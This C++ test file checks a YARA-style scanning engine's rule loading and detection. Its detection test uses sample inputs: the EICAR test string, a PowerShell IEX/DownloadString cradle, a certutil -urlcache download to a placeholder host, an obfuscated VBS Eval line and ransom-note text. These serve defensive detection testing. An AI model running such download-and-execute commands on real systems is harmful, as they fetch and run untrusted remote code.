#include "engine/yara.h"

#include <fmt/format.h>
#include <fstream>
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <sys/stat.h>

#include "base/files.h"
#include "base/logging.h"
#include "base/text.h"
#include "engine/built_in_rules.h"
#include "private_folder.h"
#include "without_privileges.h"

namespace {

using engine::YaraEngine;

/// An engine over a folder of its own.
class Yara : public testing::Test {
 protected:
  void put(const std::string& name, std::string_view content) { std::ofstream(folder_ / name) << content; }
  std::string content(const std::string& name) { return files::read(folder_ / name, 1 << 20).value(); }

  PrivateFolder private_;
  std::filesystem::path folder_ = private_.path() / "data/rules";
};

std::string rule_file(int count) {
  std::string rules;
  for (int i = 0; i < count; ++i) {
    rules += rules.empty() ? "" : ",";
    rules +=
        R"({"name": "n", "description": "", "severity": "", "threat_type": "", "at_most": null, "more": 1})";
  }
  return "[" + rules + "]";
}

TEST_F(Yara, LoadsWhatItCanReadInItsFolder) {
  YaraEngine engine(folder_);
  ASSERT_EQ(engine.rule_count(), 5U);
  put("a.json", rule_file(1));
  put("b.json", rule_file(2));
  put("empty.json", "[]");
  put("notes.txt", rule_file(1));
  put("extra.JSON", rule_file(1));
  put(".json", rule_file(1));
  std::filesystem::create_directory(folder_ / "folder.json");
  ASSERT_EQ(mkfifo((folder_ / "pipe.json").c_str(), 0600), 0);
  engine.reload_rules();
  EXPECT_EQ(engine.rule_count(), 8U);

  std::filesystem::remove_all(folder_);
  engine.reload_rules();
  EXPECT_EQ(engine.rule_count(), 0U);
  EXPECT_FALSE(engine.scan_file("a.bat", "certutil -decode"));
}

TEST_F(Yara, SaysWhatItLoaded) {
  std::vector<std::string> messages;
  logging::Settings settings{.most_verbose = logging::Level::Info};
  settings.outputs.push_back([&](const logging::Record& record) { messages.push_back(record.message); });
  const auto before = logging::configure(settings);
  YaraEngine engine(folder_);
  std::filesystem::remove(folder_ / "default_rules.json");
  const std::string whole = rule_file(1);
  put("broken.json", whole.substr(0, whole.size() - 1) + R"(,
  {"name": "n", "description": ""}])");
  engine.reload_rules();
  logging::configure(before);

  const std::string folder = folder_.string();
  EXPECT_THAT(messages,
              testing::ElementsAre(
                  "Default YARA rules written to \"" + folder + "/default_rules.json\"",
                  "Loaded 5 rules from Some(\"default_rules.json\")", "YARA engine loaded 5 rules total",
                  "Failed to parse rule file \"" + folder +
                      "/broken.json\": missing field `severity` in the rule at line 2 column 3",
                  "YARA engine loaded 0 rules total"));
}

TEST_F(Yara, LeavesOutFilesThatAreNoRules) {
  YaraEngine engine(folder_);
  const std::string start = R"([{"name": "n", "description": "", "severity": "", )";
  for (const std::string& broken : {
           std::string("\xEF\xBB\xBF") + rule_file(1),
           std::string("[\"\xFF\"]"),
           rule_file(1) + "x",
           start + "}]",
           start + R"("threat_type": null}])",
           start + R"("threat_type": "", "threat_type": ""}])",
           start + R"("threat_type": "", "strings": null}])",
           start + R"("threat_type": "", "max_file_size": 1024.0}])",
           start + R"("threat_type": "", "at_most": {"value": "a", "times": -1}}])",
           "[" + std::string(YaraEngine::kMostRuleText, ' ') + "]",
       }) {
    put("broken.json", broken);
    engine.reload_rules();
    EXPECT_EQ(engine.rule_count(), 5U) << broken.substr(0, 200);
  }
}

TEST_F(Yara, KeepsItsOwnRulesWholeAndCurrent) {
  const std::string built_in = engine::built_in_rules();
  YaraEngine first(folder_);
  EXPECT_EQ(content("default_rules.json"), built_in);
  EXPECT_EQ(content(".rules_version"), "6");

  struct Case {
    std::string version, rules;
    bool is_kept;
  };
  const std::string changed = rule_file(2);
  for (const Case& one : {Case{" 6\n", changed, true}, Case{"06", changed, false}, Case{"", changed, false},
                          Case{"6", built_in.substr(0, 1000), false}, Case{"6", "", false}}) {
    put(".rules_version", one.version);
    put("default_rules.json", one.rules);
    YaraEngine again(folder_);
    EXPECT_EQ(content("default_rules.json"), one.is_kept ? one.rules : built_in) << one.version;
    EXPECT_EQ(again.rule_count(), one.is_kept ? 2U : 5U);
  }

  std::filesystem::remove(folder_ / "default_rules.json");
  EXPECT_EQ(YaraEngine(folder_).rule_count(), 5U);
}

TEST_F(Yara, KeepsRulesWithATypingErrorBesideItsOwn) {
  YaraEngine{folder_};
  for (const std::string name : {"default_rules.json.damaged-1", "default_rules.json.damaged-2"}) {
    const std::string changed = rule_file(7) + " for " + name;
    put("default_rules.json", changed);
    EXPECT_EQ(YaraEngine(folder_).rule_count(), 5U);
    EXPECT_EQ(content(name), changed);
  }
}

TEST_F(Yara, ItsOwnRulesWorkWhateverIsInTheirFile) {
  YaraEngine engine(folder_);
  for (const std::string_view damaged : {"[{", "\xff"}) {
    put("default_rules.json", damaged);
    engine.reload_rules();
    EXPECT_EQ(engine.rule_count(), 5U);
  }
  const WithoutPrivileges as_a_person;
  std::filesystem::permissions(folder_,
                               std::filesystem::perms(0500));  // it takes no whole file, as on a full disk
  EXPECT_EQ(YaraEngine(folder_).rule_count(), 5U);
  std::filesystem::permissions(folder_, std::filesystem::perms(0700));
}

TEST_F(Yara, FindsWhatItsOwnRulesDescribe) {
  const YaraEngine engine(folder_);
  // In pieces, so that nobody finds the test file in this one.
  const std::string eicar =
      std::string("X5O!P%@AP[4\\PZX54(P^)7CC)7}$") + "EICAR-STANDARD-ANTIVIRUS-TEST-FILE" + "!$H+H*";
  const auto note = [](std::string_view currency, std::string_view contact) {
    return fmt::format("All your files have been encrypted!\nSend {} and write down your {}.", currency,
                       contact);
  };
  const std::string ransom_note = note("a payment in Bitcoin", "Tox ID");
  const auto often = [](std::string_view text, int times) {
    std::string all;
    while (times-- > 0) all += text;
    return all;
  };
  std::string wide_note = "\xFF\xFE";
  for (const char c : ransom_note) wide_note += {c, '\0'};

  struct Case {
    std::string name, content, rule;
  };
  const std::string none;
  const std::string ransomware = "Ransomware.FileExtension.Warning";
  for (const auto& [name, content, rule] : std::vector<Case>{
           {"a", eicar, "EICAR.TestFile"},
           {"a", text::ascii_lower(eicar) + std::string(1024 - eicar.size(), ' '), "EICAR.TestFile"},
           {"a", eicar + std::string(1025 - eicar.size(), ' '), none},
           {"a.ps1", "IEX(New-Object Net.WebClient).DownloadString('http://x')",
            "Suspicious.PowerShell.Download"},
           {"a.ps1", "IEX(New-Object Net.WebClient).DownloadFile('http://x')", none},
           {"a.vbs", "x = Chr(1) & FromCharCode(2) & Eval(y)", "Suspicious.Script.Obfuscation"},
           {"a.vbs", "x = Chr(1) & FromCharCode(2) ' Eval(y)", none},
           {"a.bat", "@CertUtil -urlcache -f http://x y.exe", "Suspicious.Batch.Download"},
           {"a.bat", "@rem certutil -urlcache -f http://x y.exe", none},
           {"a.txt", "certutil -urlcache -f http://x y.exe", none},
           {"READ_ME.TXT", ransom_note, ransomware},
           {"a.html", wide_note, ransomware},
           {"a.md", ransom_note, none},
           {"a.txt", note("a payment", "personal ID"), none},
           {"a.txt", note("a payment for xmrig", "personal ID"), none},
           {"a.txt", note("a payment in XMR", "personal ID"), ransomware},
           {"a.txt", ransom_note + often(" ransomware", 10), ransomware},
           {"a.txt", ransom_note + often(" ransomware", 11), none},
       }) {
    const auto match = engine.scan_file(name, content);
    EXPECT_EQ(match ? match->name : none, rule) << name << ": " << content.substr(0, 200);
    EXPECT_TRUE(!match || engine.admits(name, content.size())) << name;
  }
  EXPECT_FALSE(engine.admits("movie.mp4", 1 << 20));
}

}  // namespace
